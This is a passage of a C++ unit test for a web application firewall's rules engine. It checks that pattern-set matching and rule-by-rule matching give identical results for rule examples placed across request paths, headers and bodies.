                           return std::string(info.param.name);
                         });

// The engine answers from its pattern sets and visits only the rules some set names (or that no set can
// answer); a list assembled rule by rule, as initDefaultRules builds it, has no sets and tests every rule
// itself. Both must give the same answer, first matching row and action included, for every example text
// of every row wherever a request carries it, and for the whole-request cases above.
TEST(BuiltinRulesEngineTest, SetsAnswerAsTheRulesTestedOneByOne) {
  Engine withSets;
  withSets.UpdateRules(BaselineRules());
  Engine oneByOne;
  initDefaultRules(oneByOne);
  ASSERT_EQ(withSets.GetRuleCount(), oneByOne.GetRuleCount());

  auto jsonString = [](std::string_view t) {
    std::string out = "\"";
    for (char c : t) {
      if (c == '"' || c == '\\') out += '\\';
      out += c;
    }
    return out + "\"";
  };
  // A browser's fields, more than the header keeps without its index, some spelled in lower case.
  auto browser = [](net::http::Request& r) {
    r.method = "GET";
    r.url.path = "/";
    r.host = "app.example";
    for (auto [name, value] : {std::pair{"Host", "app.example"}, {"user-agent", "Mozilla/5.0 (X11; Linux x86_64)"},
                               {"Accept", "text/html,application/xhtml+xml;q=0.9"}, {"accept-language", "en-GB"},
                               {"Accept-Encoding", "gzip, br"}, {"Referer", "https://app.example/list?page=2"},
                               {"Cookie", "session=8f14e45f; consent=a%3D0%26b%3D0"}, {"Sec-Fetch-Mode", "navigate"},
                               {"Sec-Fetch-Site", "same-origin"}, {"Upgrade-Insecure-Requests", "1"}}) {
      r.header.Add(name, value);
    }
  };
  using Place = std::function<void(net::http::Request&, std::string& body, std::string_view text)>;
  const std::vector<std::pair<std::string_view, Place>> places = {
      {"path", [](auto& r, auto&, std::string_view t) { r.url.path = "/a/" + std::string(t); }},
      {"query", [](auto& r, auto&, std::string_view t) { r.url.rawQuery = std::string(t); }},
      {"parameter", [](auto& r, auto&, std::string_view t) { r.url.rawQuery = "page=2&q=" + std::string(t); }},
      {"ssrf parameter", [](auto& r, auto&, std::string_view t) { r.url.rawQuery = "url=" + std::string(t); }},
      {"user agent", [](auto& r, auto&, std::string_view t) { r.header.Set("User-Agent", t); }},
      {"second cookie", [](auto& r, auto&, std::string_view t) { r.header.Add("Cookie", t); }},
      // "Name: value" examples of header rows as that field, others as a smuggling field's value.
      {"own field", [](auto& r, auto&, std::string_view t) {
         const std::size_t colon = t.find(": ");
         if (colon != std::string_view::npos && colon > 0 && net::http::IsToken(t.substr(0, colon))) {
           r.header.Add(t.substr(0, colon), t.substr(colon + 2));
         } else {
           r.header.Add("Transfer-Encoding", t);
         }
       }},
      {"method", [](auto& r, auto&, std::string_view t) { r.method = std::string(t); }},
      {"form body", [](auto& r, std::string& body, std::string_view t) {
         r.method = "POST";
         r.header.Set("Content-Type", "application/x-www-form-urlencoded");
         body = "a=1&b=" + std::string(t);
       }},
      {"json body", [&](auto& r, std::string& body, std::string_view t) {
         r.method = "POST";
         r.header.Set("Content-Type", "application/json");
         body = R"({"note":)" + jsonString(t) + R"(,"callback_url":)" + jsonString(t) + "}";
       }},
      {"grpc body", [](auto& r, std::string& body, std::string_view t) {
         r.method = "POST";
         r.header.Set("Content-Type", "application/grpc");
         body = std::string("\0\0\0\0\x05", 5) + std::string(t);
       }},
  };
  auto same = [&](const net::http::Request& r, std::string_view body) {
    const MatchResult a = withSets.Evaluate(r, body, "203.0.113.9");
    const MatchResult b = oneByOne.Evaluate(r, body, "203.0.113.9");
    EXPECT_EQ(a.Matched, b.Matched);
    EXPECT_EQ(a.Rule.ID, b.Rule.ID);
    EXPECT_EQ(a.Rule.Action, b.Rule.Action);
    return a.Matched;
  };
  int matched = 0, requests = 0;
  // Every example of every row, and the attacks and look-alikes of the row families.
  std::vector<std::pair<std::string_view, std::vector<std::string_view>>> examples;
  for (const RowExamples& row : rowExamples()) {
    std::vector<std::string_view> texts = row.match;
    texts.insert(texts.end(), row.pass.begin(), row.pass.end());
    examples.emplace_back(row.id, std::move(texts));
  }
  for (const FamilyCase& family : familyCases()) {
    for (const auto& [id, texts] : family.attacks) examples.emplace_back(id, texts);
    examples.emplace_back(family.family, family.lookalikes);
  }
  for (const auto& [name, texts] : examples) {
    for (std::string_view text : texts) {
      for (const auto& [where, place] : places) {
        SCOPED_TRACE(std::string(name) + " / " + std::string(where) + ": " + std::string(text));
        net::http::Request r;
        browser(r);
        std::string body;
        place(r, body, text);
        matched += same(r, body) ? 1 : 0;
        ++requests;
      }
    }
  }
  for (const RequestCase& c : requestCases()) {
    SCOPED_TRACE(c.name);
    same(requestOf(c), c.body);
  }
  // The comparison means something only if both answers occur often.
  EXPECT_GT(matched, requests / 4);
  EXPECT_LT(matched, requests - requests / 4);
}

}  // namespace
}  // namespace kavren::waf
